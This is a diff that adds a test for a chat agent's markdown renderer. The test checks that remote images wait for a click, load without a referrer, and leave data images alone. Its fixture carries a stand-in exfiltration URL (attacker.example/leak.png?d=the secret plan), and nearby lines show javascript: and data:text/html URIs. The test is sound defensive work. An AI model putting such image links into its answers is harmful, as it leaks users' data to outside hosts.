@@ -134,6 +134,21 @@ describe('media references', () => {
     expect(container.querySelectorAll('img')).toHaveLength(1);
   });
 
+  it('loads no remote image by itself: a placeholder names the host and loads it on a click; data images draw at once', async () => {
+    const leak = 'https://attacker.example/leak.png?d=the%20secret%20plan';
+    const { container } = renderEn(<AgentMarkdown>{`Here:\n\n![x](${leak})\n\n![y](data:image/png;base64,AAAA)\n\n![z](https://cdn.example.org:8443/a/b.webp)`}</AgentMarkdown>);
+    const srcs = () => Array.from(container.querySelectorAll('img')).map((i) => i.getAttribute('src'));
+    expect(srcs()).toEqual(['data:image/png;base64,AAAA']);
+    const placeholders = Array.from(container.querySelectorAll('.chat-media-remote'));
+    expect(placeholders.map((p) => p.textContent)).toEqual(['Load image from attacker.example', 'Load image from cdn.example.org:8443']);
+    // nothing in the page names the address as a source before the click
+    expect(container.innerHTML).not.toMatch(/src="https:/);
+    fireEvent.click(placeholders[0]);
+    expect(srcs()).toEqual([leak, 'data:image/png;base64,AAAA']);
+    expect(container.querySelector('img')!.getAttribute('referrerpolicy')).toBe('no-referrer');
+    expect(container.querySelectorAll('.chat-media-remote')).toHaveLength(1);
+  });
+
   it.each([
     ['javascript:alert(1)', false, 'unsupported'],
     ['data:text/html;base64,AAAA', false, 'unsupported'],
